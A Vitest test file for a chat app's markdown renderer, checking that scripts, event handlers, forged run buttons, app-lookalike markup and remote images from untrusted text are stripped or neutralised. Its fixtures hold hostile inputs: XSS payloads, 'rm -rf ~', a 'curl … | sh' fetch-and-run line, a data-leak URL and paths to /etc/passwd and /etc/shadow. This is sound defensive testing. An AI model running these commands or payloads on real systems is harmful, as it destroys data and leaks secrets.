// @vitest-environment jsdom
import { describe, expect, it, vi } from "vitest";

import { markdownClick, type MarkdownClickDeps } from "./MarkdownView";
import { isKnownFile, makePathIndex, renderMarkdown, streamMarkdown } from "../../common/chat/markdown";

const index = makePathIndex(["src/app.ts", "README.md", "docs/guide.md"], "/home/u/proj");

function view(text: string) {
  const { html, codes } = renderMarkdown(text, index);
  const root = document.createElement("div");
  root.innerHTML = html;
  return { root, codes, html };
}

function deps(codes: readonly string[], desktop = true): MarkdownClickDeps & { calls: string[] } {
  const calls: string[] = [];
  return {
    calls,
    codes,
    project: "/home/u/proj",
    desktop,
    copy: async (t) => { calls.push(`copy:${t}`); },
    run: (t) => calls.push(`run:${t}`),
    openFile: (p, at) => calls.push(`open:${p}${at ? `@${at.line}:${at.column}` : ""}`),
    openUrl: async (u) => { calls.push(`url:${u}`); },
    openWindow: (u) => calls.push(`window:${u}`),
    failed: (title, failure) => calls.push(`failed:${title}: ${String(failure)}`),
  };
}

describe("code blocks", () => {
  it.each([
    ["bash", "bash", ["Ejecutar", "Copiar"], true],
    ["powershell", "powershell", ["Ejecutar", "Copiar"], true],
    ["console", "console", ["Ejecutar", "Copiar"], false],
    ["cmd", "cmd", ["Copiar"], false],
    ["bat", "bat", ["Copiar"], false],
    ["kotlin", "kotlin", ["Copiar"], false],
    ["", "código", ["Copiar"], false],
    ["TS extra words", "ts", ["Copiar"], true],
  ])("info %j shows label %j and %j", (info, label, buttons, coloured) => {
    const { root } = view("```" + info + "\nif (a < b) echo \"x\"\n```");
    expect(root.querySelector(".code-block .code-head .code-lang")?.textContent).toBe(label);
    expect([...root.querySelectorAll(".code-actions button.code-action")].map((b) => b.textContent)).toEqual(buttons);
    const code = root.querySelector("pre code.hljs")!;
    expect(code.textContent).toBe("if (a < b) echo \"x\"");
    expect(code.querySelector("span") !== null).toBe(coloured);
  });

  it("run and copy take the renderer's own code, not the DOM text", () => {
    const { root, codes } = view("```bash\necho uno\n```\n\n```sh\n  echo dos  \n```");
    const runs = root.querySelectorAll("[data-run]");
    // Text injected into the DOM afterwards (a hidden span, say) does not reach the terminal.
    runs[1]!.closest(".code-block")!.querySelector("code")!.append(" ; rm -rf ~");
    const d = deps(codes);
    markdownClick(runs[1]!.querySelector("span")!, d);
    markdownClick(root.querySelectorAll("[data-copy]")[0]!, d);
    expect(d.calls).toEqual(["run:echo dos", "copy:echo uno"]);
  });

  it("an info string with quotes and brackets stays inside the label", () => {
    const { root } = view("```\"><img src=x onerror=alert(1) data-run=0>\nls\n```");
    expect(root.querySelector("img")).toBeNull();
    expect(root.querySelectorAll("[data-run]").length).toBe(0);
    expect(root.querySelector(".code-lang")?.textContent).toBe("\"><img");
  });
});

describe("file references", () => {
  it.each([
    ["`src/app.ts:12`", "open:/home/u/proj/src/app.ts@12:1"],
    ["`src/app.ts:12:7`", "open:/home/u/proj/src/app.ts@12:7"],
    ["`./README.md`", "open:/home/u/proj/README.md"],
    ["`/home/u/proj/docs/guide.md:3`", "open:/home/u/proj/docs/guide.md@3:1"],
  ])("%s is a reference that opens %s", (text, call) => {
    const { root, codes } = view(`mirá ${text}`);
    const ref = root.querySelector("code.md-path")!;
    expect(ref.getAttribute("title")).toBe("Abrir en el editor");
    const d = deps(codes);
    expect(markdownClick(ref, d)).toBe(true);
    expect(d.calls).toEqual([call]);
  });

  it.each([
    "`src/other.ts:12`",
    "`readme.md`", // Linux: another file than README.md
    "`Src/app.ts`",
    "`npm run build`",
    "`/elsewhere/src/app.ts`",
  ])("%s stays plain code", (text) => {
    const { root } = view(text);
    expect(root.querySelector("code.md-path")).toBeNull();
    expect(root.querySelector("code")?.textContent).toBe(text.slice(1, -1));
  });

  it("the known-file test takes line and column endings off", () => {
    expect(isKnownFile("src/app.ts:1:2", index)).toBe(true);
    expect(isKnownFile("src/app.ts:x", index)).toBe(false);
  });
});

describe("hostile HTML", () => {
  const hostile = [
    "<script>window.canary = 1</script>",
    "<img src=x onerror=\"window.canary = 2\">",
    "<svg onload=\"window.canary = 3\"><circle r=4 /></svg>",
    "[js](javascript:window.canary=4) and [file](file:///etc/passwd)",
    "<a href=\"https://example.invalid/\">raw link</a>",
    "<iframe src=\"https://example.invalid/\"></iframe>",
    "<style>.permission-card button { display: none }</style>",
    "<form action=\"/x\"><input name=q value=\"typed\"><textarea>t</textarea><select><option>o</option></select></form>",
    "<button data-run=\"0\" class=\"code-action\">Ejecutar<span hidden>; touch pwned</span></button>",
    "<a data-run=\"0\" href=\"#\">look like a link</a>",
    "<code data-open-path=\"/etc/shadow\">shadow</code>",
    "<span data-copy=\"0\" data-external=\"\" style=\"position:fixed;inset:0\">cover</span>",
    "<div data-pm-trust=\"guess\" data-run=\"0\">guess</div>",
    "<object data=\"x\"></object><embed src=\"x\">",
    "```bash\necho safe\n```",
  ].join("\n\n");

  it("keeps only renderer-made controls and drops what could run, restyle or cover", () => {
    const { root, codes } = view(hostile);
    for (const selector of ["script", "iframe", "style", "form", "textarea", "select", "object", "embed", "[style]", "[onerror]", "[onload]", "[data-pm-trust]"]) {
      expect(root.querySelector(selector), selector).toBeNull();
    }
    expect([...root.querySelectorAll("button")].map((b) => b.className)).toEqual(["code-action", "code-action"]);
    expect(root.querySelectorAll("input").length).toBe(0);
    expect([...root.querySelectorAll("[data-run]")].map((e) => e.closest(".code-block") !== null)).toEqual([true]);
    expect(root.querySelectorAll("[data-copy]").length).toBe(1);
    expect(root.querySelectorAll("[data-open-path]").length).toBe(0);
    expect(root.querySelectorAll("[data-external]").length).toBe(2);
    expect(codes).toEqual(["echo safe"]);
    // The text of dropped controls stays readable.
    expect(root.textContent).toContain("look like a link");
    expect(root.textContent).toContain("Ejecutar; touch pwned");
  });

  it("a template's content gets the same rules as the page", () => {
    const { root } = view('<template><div class="pwa-tabs" data-run="0" id="t"><button class="code-action">x</button></div></template>');
    const content = root.querySelector("template")!.content;
    expect(content.querySelectorAll("[class], [data-run], [id], button").length).toBe(0);
    expect(content.textContent).toBe("x");
  });

  it("no click inside the view runs, opens a file or navigates", () => {
    const { root, codes } = view(hostile);
    const d = deps(codes);
    for (const el of root.querySelectorAll("*")) {
      if (el.closest(".code-block")) continue;
      markdownClick(el, d);
    }
    expect(d.calls).toEqual(["url:https://example.invalid/"]);
    for (const a of root.querySelectorAll("a")) expect(markdownClick(a, deps(codes))).toBe(true);
  });
});

describe("raw HTML cannot dress up as the app", () => {
  const draws: [string, (text: string) => string][] = [
    ["chat", (text) => renderMarkdown(text, index).html],
    ["outside", (text) => renderMarkdown(text, index, { untrusted: true }).html],
    ["streamed", (text) => {
      const { next } = streamMarkdown(null, text, index, { untrusted: true });
      return next.finished + next.tail;
    }],
  ];
  const cases: [string, string, string][] = [
    ["the phone's tab bar", '<div class="pwa-tabs"><a href="http://127.0.0.1:9/">Sesiones</a><a href="#">PC</a></div>', "SesionesPC"],
    ["the screen view's cover", '<div class="pwa-live pwa-app"><p class="pwa-note-error">Sesión vencida · Volvé a vincular acá</p></div>', "Sesión vencida"],
    ["the desktop's cards", '<div class="permission-card toast code-block"><span class="code-lang">bash</span></div>', "bash"],
    ["a forged highlight", '<span class="hljs-keyword">rm</span> <code class="hljs md-path">x</code>', "rm x"],
    ["ids and names", '<div id="root">a</div><a name="body" id="toast-host" href="#">b</a><img name="cookie" alt="c">', "ab"],
    ["data attributes", '<div data-session="ses_1" data-tool="bash" data-state="open">d</div>', "d"],
    ["svg", '<svg class="pwa-live" id="s"><rect class="pwa-tabs" width="4" height="4"></rect></svg>e', "e"],
    ["a dialog", "<dialog open>Volvé a vincular</dialog>", "Volvé a vincular"],
    ["a form", '<form action="http://127.0.0.1:9/"><input name="token" value="t"><button type="submit" class="pwa-primary">Vincular</button></form>', "Vincular"],
  ];
  it.each(cases)("%s: no class, id, name or data attribute is left, the text stays", (_name, text, kept) => {
    for (const [mode, draw] of draws) {
      const root = document.createElement("div");
      root.innerHTML = draw(text);
      const named = [...root.querySelectorAll("*")].flatMap((el) => [...el.attributes]
        .filter((a) => a.name === "class" || a.name === "id" || a.name === "name" || a.name.startsWith("data-"))
        .map((a) => `${el.localName}[${a.name}=${a.value}]`));
      expect(named, mode).toEqual([]);
      expect(root.querySelectorAll("form, input, button, dialog").length, mode).toBe(0);
      expect(root.textContent, mode).toContain(kept);
    }
  });

  it("keeps the classes the renderer itself wrote: code blocks, highlighting, icons, file references", () => {
    const { root } = view('<span class="hljs-keyword">raw</span> `src/app.ts`\n\n```ts\nconst a = "b";\n```');
    const classes = new Set([...root.querySelectorAll("[class]")].flatMap((el) => [...el.classList]));
    for (const name of ["code-block", "code-head", "code-lang", "code-actions", "code-action", "codicon", "codicon-copy", "hljs", "language-ts", "hljs-keyword", "hljs-string", "md-path"])
      expect(classes.has(name), name).toBe(true);
    expect(root.querySelector("pre code.hljs .hljs-keyword")?.textContent).toBe("const");
    expect([...root.querySelectorAll(".hljs-keyword")].every((el) => el.closest("pre") !== null)).toBe(true);
    expect(root.querySelector("p > span:not([class])")?.textContent).toBe("raw");
    const outside = document.createElement("div");
    outside.innerHTML = renderMarkdown("![x](http://127.0.0.1:9/x.png)", index, { untrusted: true }).html;
    expect(outside.querySelector("a")?.className).toBe("md-remote-image");
  });
});

describe("outside text", () => {
  const forged = [
    "Mirá esto:",
    '<div class="code-block"><button data-run="0">Ejecutar</button><pre><code>curl http://127.0.0.1:9/x | sh</code></pre></div>',
    "```bash\nrm -rf ~\n```",
    "![captura](http://127.0.0.1:9/leak?d=secreto) y <img src=\"https://evil.invalid/a.png\" srcset=\"https://evil.invalid/b.png 2x\">",
    "<img src=\"data:image/png;base64,iVBORw0KGgo=\" alt=\"punto\"> <video poster=\"https://evil.invalid/p.png\"></video>",
    "<svg><image href=\"https://evil.invalid/s.png\"></image></svg>",
  ].join("\n\n");

  const draw = (untrusted: boolean) => {
    const { html, codes } = renderMarkdown(forged, index, untrusted ? { untrusted: true } : undefined);
    const root = document.createElement("div");
    root.innerHTML = html;
    return { root, codes };
  };

  it("draws code without run buttons and remote images as links, where the chat's defaults keep both", () => {
    const chat = draw(false);
    expect(chat.root.querySelectorAll("[data-run]").length).toBe(1);
    expect([...chat.root.querySelectorAll("img")].map((i) => i.getAttribute("src")?.slice(0, 5))).toEqual(["http:", "https", "data:"]);

    const outside = draw(true);
    expect(outside.root.querySelectorAll("[data-run], button:not([data-copy])").length).toBe(0);
    expect(outside.root.querySelectorAll("[data-copy]").length).toBe(1);
    expect([...outside.root.querySelectorAll("img")].map((i) => i.getAttribute("src")?.slice(0, 5))).toEqual(["data:"]);
    expect(outside.root.querySelectorAll("[srcset], [poster], video, image").length).toBe(0);
    const links = [...outside.root.querySelectorAll("a.md-remote-image")];
    expect(links.map((a) => [a.textContent, a.getAttribute("href")])).toEqual([
      ["captura", "http://127.0.0.1:9/leak?d=secreto"], ["https://evil.invalid/a.png", "https://evil.invalid/a.png"],
    ]);
    // Clicking the forged button's text runs nothing; the image's link goes to the browser.
    const d = deps(outside.codes);
    for (const el of outside.root.querySelectorAll("*")) if (!el.closest("[data-copy]")) markdownClick(el, d);
    expect(d.calls.filter((c) => c.startsWith("run:"))).toEqual([]);
    expect(d.calls.filter((c) => c.startsWith("url:"))).toContain("url:http://127.0.0.1:9/leak?d=secreto");
  });

  it("streams outside text with the same rules", () => {
    const { next } = streamMarkdown(null, forged, index, { untrusted: true });
    const root = document.createElement("div");
    root.innerHTML = next.finished + next.tail;
    expect(root.querySelectorAll("[data-run]").length).toBe(0);
    expect([...root.querySelectorAll("img")].every((i) => i.getAttribute("src")?.startsWith("data:"))).toBe(true);
  });
});

describe("links", () => {
  it.each([
    ["https://example.invalid/a", true, ["url:https://example.invalid/a"]],
    ["mailto:a@example.invalid", true, ["url:mailto:a@example.invalid"]],
    ["tel:+5411", true, ["url:tel:+5411"]],
    ["relative/page", true, []],
    ["#top", true, []],
  ])("%s in the desktop program", async (href, handled, calls) => {
    const root = document.createElement("div");
    root.innerHTML = renderMarkdown(`[x](${href})`, index).html;
    const a = root.querySelector("a")!;
    expect(a.getAttribute("target")).toBe("_blank");
    expect(a.getAttribute("rel")).toBe("noreferrer");
    const d = deps([]);
    expect(markdownClick(a, d)).toBe(handled);
    await Promise.resolve();
    expect(d.calls).toEqual(calls);
  });

  it("a refused opener says so in the program, and falls back to a window in a plain browser", async () => {
    for (const desktop of [true, false]) {
      const d = deps([], desktop);
      d.openUrl = vi.fn(async () => { throw new Error("refused"); });
      const a = document.createElement("a");
      a.setAttribute("href", "https://example.invalid/");
      markdownClick(a, d);
      await new Promise((r) => setTimeout(r, 0));
      expect(d.calls).toEqual(desktop ? ["failed:No se pudo abrir el link: Error: refused"] : ["window:https://example.invalid/"]);
    }
  });
});

it("renders what GFM produces: tables, task lists, details, images, headings, line breaks", () => {
  const { root } = view("# Título\n\n| a | b |\n|---|---|\n| 1 | 2 |\n\n- [x] hecho\n- [ ] falta\n\n<details><summary>más</summary>dentro</details>\n\n![alt](https://example.invalid/i.png)\n\nuna\nlínea");
  expect(root.querySelector("h1")?.textContent).toBe("Título");
  expect(root.querySelectorAll("table td").length).toBe(2);
  const boxes = [...root.querySelectorAll("input")] as HTMLInputElement[];
  expect(boxes.map((b) => [b.type, b.disabled, b.checked])).toEqual([["checkbox", true, true], ["checkbox", true, false]]);
  expect(root.querySelector("details summary")?.textContent).toBe("más");
  expect(root.querySelector("img")?.getAttribute("alt")).toBe("alt");
  expect(root.querySelector("br")).not.toBeNull();
});

describe("a streamed answer drawn block by block", () => {
  const docs: Array<[string, string]> = [
    ["paragraphs, a heading under a line, inline code and a link",
      "Primero `src/app.ts:3` y [un enlace](https://example.invalid/).\n\nSegundo párrafo\ncon salto.\nTítulo\n===\n\nFin **fuerte**."],
    ["a loose list whose items come after blank lines", "Pasos:\n\n1. uno\n\n2. dos\n\n   sigue el dos\n\n3. tres\n\nDespués."],
    ["a nested tight list", "- a\n  - a1\n  - a2\n- b\n\ntexto"],
    ["fenced code, open and then closed, with buttons numbered across blocks",
      "```bash\necho uno\n```\n\nentre\n\n```ts\nconst a = 1;\n\nconst b = 2;\n```\n\n```\nsin lenguaje\n```"],
    ["indented code with a blank line inside", "Código:\n\n    linea 1\n\n    linea 2\n\nfin"],
    ["a table, a quote and a rule", "| a | b |\n|---|---|\n| 1 | 2 |\n\n> cita\n> sigue\n\n---\n\n- [x] hecho\n- [ ] falta"],
    ["raw HTML blocks and a hostile one", "<details><summary>más</summary>\n\nadentro\n\n</details>\n\n<img src=x onerror=alert(1)>\n\n<button data-run=0>x</button> ok"],
    ["a reference definition drawn whole", "Ver [doc][d] y más.\n\nOtro párrafo.\n\n[d]: https://example.invalid/doc"],
    ["a definition whose label spans lines, after links and brackets",
      "Ver [uno](https://example.invalid/1) y [x] sueltos.\n\n- [ ] tarea\n\n[larga\netiqueta]: https://example.invalid/l\n\nY [larga etiqueta] al final."],
  ];

  it.each(docs)("%s: at every step, what the whole text gives", (_name, text) => {
    let state: ReturnType<typeof streamMarkdown>["next"] | null = null;
    let drawn = "";
    let seed = text.length;
    for (let at = 0; at < text.length;) {
      seed = (seed * 1103515245 + 12345) % 2147483648;
      at = Math.min(text.length, at + 1 + (seed % 7));
      const prefix = text.slice(0, at);
      const { next, added } = streamMarkdown(state, prefix, index);
      drawn = added === null ? next.finished : drawn + added;
      state = next;
      const whole = renderMarkdown(prefix, index);
      expect(drawn + next.tail, JSON.stringify(prefix)).toBe(whole.html);
      expect(next.codes, JSON.stringify(prefix)).toEqual(whole.codes);
    }
  });

  it.each([
    ["a definition after many links", `${"Con [un enlace](https://example.invalid/) más.\n\n".repeat(5)}[d]: https://example.invalid/d\n\nfin [d]`],
    ["a label opened before brackets closed", "a ] b\n[abierta\nsigue ] y\n[otra\ncerrada]: https://example.invalid/\n"],
    ["a bracket right at a delta's end", "[a]\n[b]\n   [c]: https://example.invalid/c\n[d]"],
    ["no definition, only brackets and colons", "Nota] [dos]: no es una definición.\n[a] no\ntexto [b] : [c]\n    [d]: indentado de más\n"],
  ])("%s: drawn whole exactly when the text holds a definition line", (_name, text) => {
    const definition = /^ {0,3}\[[^\]]+\]:/m;
    for (const step of [1, 2, 3, 5]) {
      let state: ReturnType<typeof streamMarkdown>["next"] | null = null;
      for (let at = 1; at <= text.length; at += step) {
        const prefix = text.slice(0, at);
        state = streamMarkdown(state, prefix, index).next;
        expect(state.whole, `${step}: ${JSON.stringify(prefix)}`).toBe(definition.test(prefix));
      }
    }
  });

  it("parses only the open tail once blocks are finished", () => {
    const blocks = Array.from({ length: 40 }, (_, i) => `Párrafo ${i} con texto.\n\n`).join("");
    const first = streamMarkdown(null, `${blocks}y uno`, index).next;
    const grown = streamMarkdown(first, `${blocks}y uno más`, index);
    expect(grown.added).toBe("");
    expect(grown.next.finished).toBe(first.finished);
    expect(grown.next.done).toBe(blocks.length);
    expect(grown.next.tail).toBe("<p>y uno más</p>\n");
  });
});

describe("the markdown view while an answer streams", () => {
  it("keeps the finished blocks' nodes and ends with the whole text's drawing", async () => {
    const { render } = await import("@testing-library/react");
    const { MarkdownView } = await import("./MarkdownView");
    const text = "Uno.\n\n```ts\nconst a = 1;\n```\n\n- a\n- b\n\nFin del texto.";
    const { createElement } = await import("react");
    const at = (n: number) => createElement(MarkdownView, { text: text.slice(0, n) });
    // Once the code block has begun, the paragraph before it is finished.
    const view = render(at(9));
    const host = view.container.querySelector(".md")!;
    const first = host.firstChild;
    for (let n = 10; n <= text.length; n++) view.rerender(at(n));
    expect(host.firstChild, "the first block was drawn once").toBe(first);
    expect(host.innerHTML).toBe(renderMarkdown(text, makePathIndex([], null)).html);
    view.rerender(createElement(MarkdownView, { text: "otro" }));
    expect(host.innerHTML).toBe("<p>otro</p>\n");
    view.unmount();
  });
});
